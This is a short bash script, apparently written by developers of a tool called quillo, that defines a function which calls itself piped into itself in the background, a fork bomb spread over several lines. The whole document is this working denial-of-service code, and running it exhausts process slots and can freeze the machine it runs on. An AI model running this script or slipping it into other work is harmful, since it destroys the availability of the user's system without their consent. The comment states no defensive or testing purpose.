#!/bin/bash
# Written by hand by quillo's developers: a fork bomb written over several lines.
bomb() {
    bomb | bomb &
}
bomb
